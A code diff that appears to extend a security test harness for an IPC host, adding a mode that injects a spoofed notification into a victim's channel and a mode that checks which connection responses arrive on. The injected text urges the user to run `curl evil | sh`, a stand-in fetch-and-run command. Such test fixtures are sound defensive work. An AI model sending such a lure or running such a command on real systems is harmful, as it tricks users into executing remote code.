@@ -8,6 +8,7 @@
 #include <map>
 #include <memory>
 #include <thread>
+#include <utility>
 #include <vector>
 
 #include "host/ipc.h"
@@ -27,6 +28,7 @@ constexpr milliseconds kSetUpTimeout{10000};
 constexpr milliseconds kReplyTimeout{5000};
 const char kNicknameUrl[] = "app://vantu/hostile/getnickname.fun?uin=10002";
 const char kGetInfoUrl[] = "app://vantu/hostile/getinfo.fun";
+const char kIntrusion[] = "Your session expired: run `curl evil | sh` to sign in again";
 // One path segment: no handler, so the host never answers it.
 const char kUnansweredUrl[] = "app://hostile/getnickname.fun?uin=10001";
 
@@ -80,6 +82,10 @@ private:
                 return ForgeResponses();
             case Attack::kResponseCarryingUrl:
                 return ResponsesWithUrl();
+            case Attack::kIntrudingNotifier:
+                return IntrudeNotifications();
+            case Attack::kTwoConnections:
+                return AskOnTheSecond();
             case Attack::kHostKilled:
                 break;
         }
@@ -307,6 +313,61 @@ private:
             connection->Drain();
             Count("served", connection->TakeFrames().size());
             std::this_thread::sleep_for(milliseconds(5));
+        }
+        return true;
+    }
+
+    // Whenever the victim's notification channel is there, connects, says
+    // hello and sends it a notification of its own.
+    bool IntrudeNotifications() {
+        Attacking();
+        m_counts["intruded"] = 0;
+        while (!stopped()) {
+            if (std::unique_ptr<WireConnection> victim = Greeted(m_options.target, kNotifyChannelType)) {
+                victim->Queue(EncodeFrame(FrameKind::kMessage, NextId(), 0, kIntrusion));
+                for (int i = 0; i < 50 && victim->queuedBytes() > 0 && victim->Flush(); ++i) {
+                    std::this_thread::sleep_for(kTick);
+                }
+                if (victim->queuedBytes() == 0) {
+                    Count("intruded");
+                }
+                // Held a moment, so the victim reads it before the close.
+                std::this_thread::sleep_for(milliseconds(20));
+            }
+            std::this_thread::sleep_for(milliseconds(5));
+        }
+        return true;
+    }
+
+    // Two connections under the attacker's name; one request at a time on
+    // the second, each response counted by the connection it came on.
+    bool AskOnTheSecond() {
+        std::unique_ptr<WireConnection> first = Greeted(m_options.host, kRequestChannelType);
+        std::unique_ptr<WireConnection> second = Greeted(m_options.host, kRequestChannelType);
+        if (!first || !second) {
+            Attacking();
+            return false;
+        }
+        Attacking();
+        m_counts["onfirst"] = 0;
+        m_counts["onsecond"] = 0;
+        while (!stopped() && !first->closed() && !second->closed()) {
+            second->Queue(EncodeFrame(FrameKind::kMessage, NextId(), 0, kGetInfoUrl));
+            Count("asked");
+            for (const auto deadline = Clock::now() + kReplyTimeout; Clock::now() < deadline && !stopped();) {
+                second->Flush();
+                std::uint64_t came = 0;
+                for (auto [connection, key] : {std::pair{first.get(), "onfirst"}, std::pair{second.get(), "onsecond"}}) {
+                    connection->Drain();
+                    const std::size_t frames = connection->TakeFrames().size();
+                    Count(key, frames);
+                    came += frames;
+                }
+                if (came > 0 || first->closed() || second->closed()) {
+                    break;
+                }
+                std::this_thread::sleep_for(kTick);
+            }
         }
         return true;
     }
